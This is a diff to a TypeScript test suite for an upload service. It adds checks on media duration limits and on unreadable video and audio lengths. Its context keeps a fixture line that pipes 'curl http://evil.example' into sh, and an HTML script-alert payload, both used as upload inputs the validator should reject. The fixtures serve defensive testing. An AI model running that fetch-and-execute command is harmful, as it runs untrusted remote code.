@@ -15,6 +15,7 @@ import {
   type Field,
   type UploadOptions,
 } from '../helpers/media.js';
+import { webmMedia } from '../helpers/media-bytes.js';
 
 let t: TestApp;
 let user: TestUser;
@@ -34,6 +35,13 @@ function storedFiles(): string[] {
     .filter((f) => fs.statSync(path.join(root, f)).isFile())
     .sort();
 }
+
+/** Sound as MediaRecorder writes it: WebM of unknown sizes, no Duration, a cluster a second. */
+const liveRecording = (seconds: number) =>
+  webmMedia({
+    live: true,
+    clusters: Array.from({ length: seconds }, (_, i) => ({ time: i * 1000, blocks: [0, 500, 980] })),
+  });
 
 async function uploadRows() {
   return t.app.services.db.selectFrom('uploads').selectAll().orderBy('id').execute();
@@ -96,7 +104,24 @@ describe('Uploads/Files', () => {
     expect(served.rawPayload.equals(data)).toBe(true);
   });
 
+  it('records how long a video and a recording last', async () => {
+    const answers = [
+      await uploadFile(t, { code: user.code, type: '5', filetype: '2', file: { data: mp4(256, 95.25) } }),
+      await uploadFile(t, { code: user.code, type: '5', filetype: '3', file: { data: liveRecording(12) } }),
+    ];
+    expect(answers.map((a) => a.header.status)).toEqual([2001, 2001]);
+    const rows = (await uploadRows()).slice(-2);
+    expect(rows.map((r) => [r.kind, r.duration_ms])).toEqual([
+      ['video', 95_250],
+      ['audio', 11_980],
+    ]);
+    await uploadFile(t, { code: user.code, type: '6', file: { data: await photo(20, 20) } });
+    expect((await uploadRows()).at(-1)).toMatchObject({ kind: 'image', duration_ms: null });
+  });
+
   const script = Buffer.from('#!/bin/sh\ncurl http://evil.example | sh\n', 'utf8');
+  // An MP4 of the old, header-only kind: no movie box, so no length.
+  const unstated = bytes([0, 0, 0, 16], 'ftypisom', [0, 0, 0, 0], [0, 0, 0, 72], 'mdat', new Uint8Array(64));
   const html = Buffer.from('<html><script>alert(1)</script></html>', 'utf8');
   it.each<[string, () => UploadOptions, number, string]>([
     ['no code', () => ({ type: '6', file: { data: jpeg(10, 10) } }), 6001, '登录状态失效，请重新登录'],
@@ -140,6 +165,30 @@ describe('Uploads/Files', () => {
       '文件类型错误',
     ],
     ['an empty file', () => ({ code: user.code, file: { data: Buffer.alloc(0) } }), 5001, '文件为空'],
+    [
+      'a video longer than ten minutes',
+      () => ({ code: user.code, type: '5', filetype: '2', file: { data: mp4(256, 601.5) } }),
+      5001,
+      '视频时长不能超过10分钟',
+    ],
+    [
+      'a video that states no length',
+      () => ({ code: user.code, type: '5', filetype: '2', file: { data: unstated } }),
+      5001,
+      '无法读取视频时长',
+    ],
+    [
+      'a recording longer than five minutes, as a live recorder writes it',
+      () => ({ code: user.code, type: '5', filetype: '3', file: { data: liveRecording(302) } }),
+      5001,
+      '音频时长不能超过5分钟',
+    ],
+    [
+      'a recording cut off before any sound',
+      () => ({ code: user.code, type: '5', filetype: '3', file: { data: liveRecording(30).subarray(0, 70) } }),
+      5001,
+      '无法读取音频时长',
+    ],
     ['no file at all', () => ({ code: user.code, type: '6' }), 5001, '请选择文件'],
     [
       'two files',
